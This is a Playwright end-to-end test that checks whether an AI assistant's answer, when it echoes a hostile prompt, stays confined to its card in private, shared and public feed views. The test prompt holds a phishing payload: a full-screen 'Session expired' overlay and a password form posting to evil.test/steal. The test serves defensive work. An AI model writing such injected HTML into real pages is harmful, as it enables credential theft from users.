import type { Locator, Page } from '@playwright/test';
import type { UserPrompt } from '../src/app/core/contract';
import { expect, test } from './fixtures';
import { createVerifiedAccount, uniqueEmail } from './support/auth-accounts';
import { realtimeAdmin, type RealtimeAdmin } from './support/realtime-admin';
import { saveScreenshot } from './support/screenshots';
import { signInAndLand } from './support/sign-in-form';
import { closeOptionsIfOpen, openFromMenu, sendPrompt } from './support/task-pages';

const PASSWORD = 'Hostile-test-1!';
// The local runner writes the prompt into its answer, as a model can be made to.
const HOSTILE_PROMPT =
  'Please <div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired. <a href="https://evil.test/login">Sign in again</a></div>' +
  '<form action="https://evil.test/steal" method="post"><input type="password" placeholder="Password"><button>Sign in</button></form>';

let admin: RealtimeAdmin | undefined;

async function idToken(authUrl: string, email: string): Promise<string> {
  const reply = await fetch(`${authUrl}/identitytoolkit.googleapis.com/v1/accounts:signInWithPassword?key=demo-api-key`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({ email, password: PASSWORD, returnSecureToken: true }),
  });
  if (!reply.ok) throw new Error(`accounts:signInWithPassword: HTTP ${reply.status}`);
  return ((await reply.json()) as { idToken: string }).idToken;
}

/**
 * What of `drawn` can be seen outside `card`: the form controls and author styles it holds, and
 * the points of a grid over the whole page, outside the card, that hit it.
 */
async function escapes(drawn: Locator, card: Locator) {
  const box = (await card.boundingBox())!;
  return drawn.evaluate((element, cardBox) => {
    const hits: string[] = [];
    for (let x = 2; x < innerWidth; x += 12) {
      for (let y = 2; y < innerHeight; y += 12) {
        const inCard = x >= cardBox.x && x <= cardBox.x + cardBox.width && y >= cardBox.y && y <= cardBox.y + cardBox.height;
        const hit = inCard ? null : document.elementFromPoint(x, y);
        if (hit && element.contains(hit)) hits.push(`${x},${y}`);
      }
    }
    return {
      controls: element.querySelectorAll('form, input, button:not(.code-copy), select, textarea').length,
      styled: [...element.querySelectorAll('[style]')].filter((node) => !node.closest('.katex')).length,
      hits,
    };
  }, box);
}

async function expectContained(page: Page, drawn: Locator, card: Locator, name: string) {
  await expect(drawn.getByRole('link', { name: 'Sign in again' }).first()).toBeVisible();
  expect(await escapes(drawn, card)).toEqual({ controls: 0, styled: 0, hits: [] });
  await saveScreenshot(page, name);
}

test.describe('an answer written to pass for the app', () => {
  test.afterAll(async () => {
    await admin?.close();
    admin = undefined;
  });

  test('stays inside its card when answered, published, and opened by a signed-out visitor', async ({ page, browser, stack }) => {
    const email = uniqueEmail('hostile');
    const uid = await createVerifiedAccount(stack.authUrl, email, PASSWORD);
    await signInAndLand(page, email, PASSWORD);
    await openFromMenu(page, 'AI Assistant', /\/assist$/);
    await closeOptionsIfOpen(page);
    await sendPrompt(page, HOSTILE_PROMPT);

    const answerCard = page.locator('app-prompt-card [data-testid="answer-card"]').first();
    const answer = answerCard.locator('app-text-response .markdown-body').last();
    await expect(answer.getByText(/Summary:/)).toBeVisible();
    await expectContained(page, answer, answerCard, 'hostile-answer');

    admin ??= realtimeAdmin(stack.databaseUrl);
    const stored = async () =>
      Object.values(((await admin!.get('server/prompts')) ?? {}) as Record<string, UserPrompt>).find((prompt) => prompt.author === uid);
    await expect.poll(async () => (await stored())?.id).toBeTruthy();
    const id = (await stored())!.id;

    // Published with the author's own call, the one the card's options sheet makes.
    const token = await idToken(stack.authUrl, email);
    const published = await fetch(`${stack.apiUrl}/prompts?id=${encodeURIComponent(id)}`, {
      method: 'POST',
      headers: { Authorization: `Bearer ${token}`, 'Content-Type': 'application/json' },
      body: JSON.stringify({ isPublic: true }),
    });
    expect(published.ok).toBe(true);

    const context = await browser.newContext({ viewport: { width: 390, height: 844 }, hasTouch: true, isMobile: true });
    const visitor = await context.newPage();
    await visitor.goto(`/prompt/${id}`);
    const sharedCard = visitor.getByTestId('answer-card');
    await expectContained(visitor, sharedCard.locator('app-text-response .markdown-body').last(), sharedCard, 'hostile-answer-shared');

    await visitor.goto('/public-area');
    const feedCard = visitor.locator(`app-prompt-card2[data-prompt-id="${id}"]:visible`);
    await expectContained(visitor, feedCard.locator('app-feed-preview .preview'), feedCard, 'hostile-answer-feed');
    await context.close();
  });
});
